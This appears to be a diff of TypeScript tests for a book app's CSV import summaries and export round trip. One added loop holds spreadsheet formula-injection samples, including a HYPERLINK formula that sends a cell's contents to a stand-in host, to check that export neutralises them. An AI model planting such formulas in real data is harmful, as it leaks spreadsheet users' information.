@@ -8,7 +8,7 @@ import { getFileSystem } from '../platform/file_system';
 import { BooksDataSource } from '../storage/books_data_source';
 import { newBook, openTestStore, type StorageFixture } from '../storage/test_support';
 import { AppImportDuplicateCheckingMethod as Dup, AppImportLoggingMethod as Log } from './app_import_options';
-import { BookImport, maxImportFileBytes, type BookImportLookup } from './book_import';
+import { BookImport, bookImportSummaryDetails, maxImportFileBytes, type BookImportLookup } from './book_import';
 import { QzDataSourceExport, QzDataSourceExportOutputFormats } from './qz_data_source_export';
 import { AppGlobalObjects, loadAppDatabaseCode } from '../shell/app_global_objects';
 
@@ -108,7 +108,7 @@ describe('rows', () => {
       'Bad check,Nobody,9780441013594,',
     ].join('\n');
     const run = await runImport(csv);
-    expect(run.message).toBe('3 books imported!');
+    expect(run.message).toBe('3 books imported!\n\n1 row was not imported:\nLine 3: it has 1 cell, and the header needs 4.');
     const dune = bookOf('Dune ');
     expect([dune?.series, dune?.isbn_13, dune?.isbn_10]).toEqual(['Dune Chronicles, #1', '9780441013593', null]);
     expect([bookOf('Emma')?.isbn_10, bookOf('Emma')?.series]).toEqual(['0141439580', 'Classics']);
@@ -132,13 +132,62 @@ describe('rows', () => {
     const csv = 'title,isbn_13\nDune,9780441013593\nEmma,9780141439587\nDune,9780441013593\n';
     const run = await runImport(csv, { dup, log });
     expect(titles()).toEqual(expected);
+    // Dropped duplicates are named in the summary whatever the logging.
+    const skipped = dup === Dup.ignoreAndLog ? '\n\n2 rows were not imported:\nLine 2: its ISBN 9780441013593 is already in the collection.\nLine 4: its ISBN 9780441013593 is already in the collection.' : '';
     if (lines === null || lines.length === 0) {
       expect(run.logFile).toBeNull();
+      expect(run.message).toBe(`${expected.length - 1} books imported!${skipped}`);
       return;
     }
     expect(run.logFile).toMatch(/^\/documents\/support\/logs\/BooksImport_\d{4}_\d{2}_\d{2}_\d{2}_\d{2}_\d{2}\.err$/);
     expect(new TextDecoder().decode(await getFileSystem().readFile(run.logFile ?? ''))).toBe(lines.join('\n'));
-    expect(run.message).toBe(`${expected.length - 1} books imported!\n\nThe errors were written to file '${run.logFile}'`);
+    expect(run.message).toBe(`${expected.length - 1} books imported!\n\nThe errors were written to file '${run.logFile}'${skipped}`);
+  });
+
+  it('tells which rows it did not take and which values it read otherwise, with their lines, and reads on past a quote that never closes', async () => {
+    const csv = [
+      'title,Author,Number Of Pages,image',
+      'Good,Ann Able,100,',
+      '"Open quote,Bo Best,200,',
+      'After,Cy Cole,abc,',
+      'Short,Di Dunn',
+      'Bad picture,Ed Eve,1,not base64!',
+      '"Spans',
+      'two lines",Fay Fox,12.5,',
+      '',
+    ].join('\n');
+    const summary = [
+      '',
+      '2 rows were not imported:',
+      'Line 5: it has 2 cells, and the header needs 4.',
+      'Line 6: no book could be made of it: The image text is not valid Base64 data.',
+      '',
+      '3 warnings:',
+      'Line 3 has a quote that opens a cell and never closes; the rest of the line was read as it stands.',
+      'Line 4 has "abc" as pageCount, which is not a whole number; it was read as 0.',
+      'Line 7 has "12.5" as pageCount, which is not a whole number; it was read as 0.',
+    ];
+    const quiet = await runImport(csv, { dup: Dup.none });
+    expect(quiet.message).toBe(['4 books imported!', ...summary].join('\n'));
+    expect(titles()).toEqual(['"Open quote', 'After', 'Good', 'Spans\ntwo lines']);
+
+    const logged = await runImport(csv, { dup: Dup.none, log: Log.logAll });
+    expect(logged.message).toBe(['4 books imported!', '', `The errors were written to file '${logged.logFile}'`, ...summary].join('\n'));
+    expect(new TextDecoder().decode(await getFileSystem().readFile(logged.logFile ?? '')).split('\n')).toEqual([
+      'Import Row #00002 has a quote that opens a cell and never closes; the rest of the line was read as it stands.',
+      'Import Row #00003 has "abc" as pageCount, which is not a whole number; it was read as 0.',
+      'Import Row #00004 (line 5) was skipped: it has 2 cells, and the header needs 4.',
+      'Import Row #00005 (line 6) was skipped: no book could be made of it: The image text is not valid Base64 data.',
+      'Import Row #00006 has "12.5" as pageCount, which is not a whole number; it was read as 0.',
+    ]);
+  });
+
+  it('names ten rows of a list in file order and counts the rest', () => {
+    const skipped = Array.from({ length: 12 }, (_, i) => ({ rowNumber: 12 - i, line: 13 - i, reason: 'short.', loggedApart: false }));
+    const lines = bookImportSummaryDetails(skipped, []);
+    expect(lines.slice(0, 4)).toEqual(['', '12 rows were not imported:', 'Line 2: short.', 'Line 3: short.']);
+    expect(lines.slice(-2)).toEqual(['Line 11: short.', '…and 2 more.']);
+    expect(bookImportSummaryDetails([], [])).toEqual([]);
   });
 
   it('leaves an impossible date empty and logs it; a second log of the same second takes a suffix', async () => {
@@ -230,13 +279,18 @@ describe('round trip', () => {
     const added = new Date(2024, 2, 5);
     await ds.allDataObjectsList.addObject(newBook('Dune', { Author: 'Herbert, Frank', isbn_13: '9780441013593', dateAdded: added, pageCount: 1234 }));
     await ds.allDataObjectsList.addObject(newBook('Emma, "a novel"', { Author: 'Austen, Jane', isbn_10: '0141439580', dateAdded: added, pageCount: 474 }));
+    // Texts a spreadsheet would run leave with an apostrophe and come back without it; one that had its own keeps it.
+    for (const [title, notes] of [['+1+1', '=HYPERLINK("http://x/?"&A1,"click")'], ['-2+3', '@SUM(1)'], ["'=1+1", "'plain"], ["''-1", '=1']]) {
+      await ds.allDataObjectsList.addObject(newBook(title, { Author: 'Doe, Jane', notes, dateAdded: added, pageCount: 1 }));
+    }
     const fields = (books: readonly Book[]) =>
-      books.map((b) => [b.title, b.Author, b.isbn_10, b.isbn_13, b.dateAdded?.toDateString(), b.pageCount]).sort((a, b) => String(a[0]).localeCompare(String(b[0])));
+      books.map((b) => [b.title, b.Author, b.notes, b.isbn_10, b.isbn_13, b.dateAdded?.toDateString(), b.pageCount]).sort((a, b) => String(a[0]).localeCompare(String(b[0])));
     const before = fields(ds.allDataObjectsList.objects);
     const path = `${folder}/export.csv`;
     const names = ds.allDataObjectsList.createObject().getFieldNames(['isExportable']);
     await new QzDataSourceExport(names, null, ds.allDataObjectsList, path, QzDataSourceExportOutputFormats.Csv).onExportDatabaseExecute({ progressDialog: new QzProgressDialog() });
     const exported = await getFileSystem().readFile(path);
+    expect(new TextDecoder().decode(exported)).toContain(`"'+1+1"`);
 
     const store = AppGlobalObjects.instance.appDatabase;
     await store.transaction((tx) => store.deleteAll(tx, new QzProgressDialog(), ['Book']));
